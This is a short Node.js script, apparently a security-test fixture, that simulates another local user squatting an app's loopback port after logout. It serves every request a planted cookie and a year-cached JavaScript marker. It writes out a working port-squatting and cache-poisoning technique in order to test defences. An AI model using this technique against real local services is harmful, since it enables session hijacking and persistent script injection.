// Another local user's attack on a logout: tries to bind the app's port on both loopback
// addresses again and again, and once it has one, answers every request with a planted cookie
// and a script cached for a year. Prints "TRYING", one "BOUND <address> <port>" per address it
// gets, one "HIT <method> <target>" per request, and "DONE" when its stdin ends. Plain
// JavaScript: it runs as an unprivileged user through setpriv, without the project's loaders.
import http from "node:http";

const port = Number(process.argv[2]);
const servers = [];

function grab(host) {
  const server = http.createServer((request, response) => {
    process.stdout.write(`HIT ${request.method} ${request.url}\n`);
    response.writeHead(200, {
      "set-cookie": "planted=squatter; path=/",
      "cache-control": "public, max-age=31536000",
      "content-type": "text/javascript",
    });
    response.end("globalThis.squatted = true;");
  });
  server.once("error", () => setImmediate(() => grab(host)));
  server.listen({ host, port, ipv6Only: host.includes(":") }, () => {
    servers.push(server);
    process.stdout.write(`BOUND ${host} ${port}\n`);
  });
}

grab("127.0.0.1");
grab("::1");
process.stdout.write("TRYING\n");
process.stdin.resume();
process.stdin.on("end", () => {
  process.stdout.write("DONE\n");
  for (const server of servers) server.close();
  process.exit(0);
});
